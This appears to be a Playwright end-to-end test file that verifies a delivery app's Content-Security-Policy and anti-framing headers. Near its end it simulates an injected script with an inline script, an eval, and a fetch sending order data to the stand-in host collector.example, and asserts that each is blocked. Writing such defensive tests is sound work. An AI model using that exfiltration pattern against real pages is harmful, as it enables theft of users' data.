import { mkdtempSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';

import type { Page } from 'playwright-core';

import { documentImage } from '../sim/images';
import { appUrl, closeBrowser, endJourney, signIn, startJourney } from './harness/journey';
import { message, pickPictures, visible } from './harness/work_pages';
import { poll } from './harness/poll';

afterAll(closeBrowser);

type Violation = { directive: string; blocked: string };

// Every refusal of the page's policy, as the page itself is told of it, from its first byte on.
const RECORD_VIOLATIONS = `(() => {
  window.__violations = [];
  document.addEventListener('securitypolicyviolation', (event) => {
    window.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
  });
})()`;

const violations = (page: Page) => page.evaluate<Violation[]>('window.__violations');

async function receipt(): Promise<string> {
  const file = path.join(mkdtempSync(path.join(tmpdir(), 'policy-')), 'chek-policy.jpg');
  writeFileSync(file, await documentImage('Кассовый чек', ['ИТОГО: 410,00']));
  return file;
}

test('the app works whole under its policy, which refuses a planted script, eval and another server', async () => {
  const journey = await startJourney({ expectsPolicyRefusals: true });
  const { page } = journey;
  await page.addInitScript(RECORD_VIOLATIONS);
  const answer = await page.goto(appUrl());
  expect(answer?.headers()).toEqual(
    expect.objectContaining({
      'content-security-policy': "frame-ancestors 'none'",
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'no-referrer',
    }),
  );
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain(`connect-src 'self' ${appUrl()} blob:`);
  expect(policy).toContain("script-src 'self';");

  await signIn(page, 'driver@dovra.test', 'driver123');
  await visible(page, 'orders-list-active').waitFor();
  await page.locator('[data-testid^="order-card-"]').filter({ visible: true }).first().waitFor();
  await visible(page, 'bottom-menu-1').click();
  await visible(page, 'orders-list-completed').waitFor();
  await page.locator('[data-testid^="order-open-"]').filter({ visible: true }).first().waitFor();

  // Thumbnails are fetched with the token and shown from blob: addresses.
  await visible(page, 'bottom-menu-3').click();
  await visible(page, 'thumbnail-picture').nth(2).waitFor();
  const shown = await visible(page, 'thumbnail-picture')
    .locator('img')
    .evaluateAll((images) => images.map((image) => (image as HTMLImageElement).src));
  expect(shown.length).toBeGreaterThanOrEqual(3);
  expect(shown.filter((src) => !src.startsWith('blob:'))).toEqual([]);

  // An upload: the picked picture is read back from its blob: address and sent to the server.
  await page.getByText('+ Добавить расход').filter({ visible: true }).click();
  await page.getByTestId('add-expense-page').waitFor();
  await pickPictures(page, [await receipt()]);
  await visible(page, 'expense-amount').fill('410');
  await journey.sim.clearRequests();
  await visible(page, 'send-expense').click();
  await message(page, 'Сообщение доставлено!').waitFor();
  const [upload] = (await journey.sim.requests()).filter(
    (r) => r.method === 'POST' && r.path === '/api/expenses',
  );
  expect(upload.multipart?.files.map((f) => [f.filename, f.size > 0])).toEqual([
    ['chek-policy.jpg', true],
  ]);
  await visible(page, 'item-expense').nth(3).getByTestId('thumbnail-picture').waitFor();
  expect(await violations(page)).toEqual([]);

  // What an injected script would try: an inline script, code from a text, another server.
  await page.evaluate(`(() => {
    const planted = document.createElement('script');
    planted.textContent = 'window.__planted = true';
    document.body.appendChild(planted);
  })()`);
  // Later, as the page's own code: the debugging protocol's evaluation itself may use eval.
  await page.evaluate(`setTimeout(() => {
    try {
      window.__evaluated = String(eval('6 * 7'));
    } catch (error) {
      window.__evaluated = error.name;
    }
  }, 0)`);
  await page.waitForFunction('window.__evaluated !== undefined');
  const sent = await page.evaluate(
    `fetch('https://collector.example/orders').then(() => 'sent', (error) => error.name)`,
  );
  expect(await page.evaluate('[window.__planted, window.__evaluated]')).toEqual([
    undefined,
    'EvalError',
  ]);
  expect(sent).toBe('TypeError');
  // The page is told of a refusal in a task of its own, after the refused step.
  await page.waitForFunction('window.__violations.length >= 3');
  const refused = await violations(page);
  expect(refused.sort((a, b) => a.directive.localeCompare(b.directive))).toEqual([
    { directive: 'connect-src', blocked: 'https://collector.example/orders' },
    { directive: 'script-src', blocked: 'eval' },
    { directive: 'script-src-elem', blocked: 'inline' },
  ]);
  await endJourney(journey);
});

/** A page of another origin on this machine that shows the app in a frame. */
async function startFramingPage(): Promise<{ url: string; close(): Promise<void> }> {
  const server = http.createServer((request, response) => {
    response.setHeader('content-type', 'text/html; charset=utf-8');
    response.end(`<!doctype html><iframe src="${appUrl()}/" width="390" height="844"></iframe>`);
  });
  server.maxConnections = 8;
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}/`,
    close: () =>
      new Promise((resolve) => {
        server.close(() => resolve());
        // The browser keeps its connections open; the page has been read.
        server.closeAllConnections();
      }),
  };
}

test('no page of another origin shows the app in a frame', async () => {
  const journey = await startJourney({ expectsPolicyRefusals: true });
  const { page } = journey;
  const framing = await startFramingPage();
  try {
    // The page's load waits for its frame, refused or not.
    await page.goto(framing.url);
    expect(journey.consoleLines.filter((line) => line.includes("frame-ancestors 'none'"))).toEqual([
      expect.stringContaining(`Framing '${appUrl()}/' violates`),
    ]);
    expect(page.frames().map((f) => f.url())).toEqual([
      framing.url,
      expect.stringMatching(/^chrome-error:/),
    ]);
    await poll(() => page.frameLocator('iframe').getByTestId('login-form').count()).toBe(0);
  } finally {
    await framing.close();
  }
  await endJourney(journey);
});
